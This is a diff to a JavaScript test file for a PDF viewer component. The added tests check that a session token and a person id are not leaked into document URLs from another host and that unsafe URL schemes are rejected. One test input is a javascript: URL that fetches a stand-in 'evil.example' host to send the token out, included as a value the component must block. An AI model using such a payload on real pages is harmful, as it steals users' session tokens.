@@ -118,6 +118,40 @@ describe("PDF viewer", () => {
     },
   );
 
+  it("views a document kept elsewhere without the session token or the person id", () => {
+    const urlFichero = "https://docs.elsewhere.example/get?id=9&idPersona___idPersona__&TOKEN=__TOKEN__";
+    render(
+      <PDFViewer
+        show
+        urlFichero={urlFichero}
+        TOKEN="secret-token"
+        idPersona={12}
+        handleCloseModal={vi.fn()}
+      />,
+    );
+    expect(fileOfFrame()).toBe("https://docs.elsewhere.example/get?id=9&idPersona&TOKEN=");
+    expect(frame()?.getAttribute("src")).not.toContain("secret-token");
+  });
+
+  it.each([
+    "javascript:fetch('//evil.example/?t=__TOKEN__')",
+    "ftp://files.example/a.pdf?TOKEN=__TOKEN__",
+    "__TOKEN__",
+  ])("shows the error text for %s, the token nowhere in the page", (urlFichero) => {
+    const { container } = render(
+      <PDFViewer
+        show
+        urlFichero={urlFichero}
+        TOKEN="secret-token"
+        idPersona={12}
+        handleCloseModal={vi.fn()}
+      />,
+    );
+    expect(frame()).toBeNull();
+    expect(screen.getByText("MSG_se_ha_producido_un_error")).toBeTruthy();
+    expect(container.ownerDocument.body.innerHTML).not.toContain("secret-token");
+  });
+
   it("redraws on a new address or open state, not on a new name alone", () => {
     const close = vi.fn();
     const view = render(<PDFViewer show urlFichero="http://f/a.pdf" filename="A" handleCloseModal={close} />);
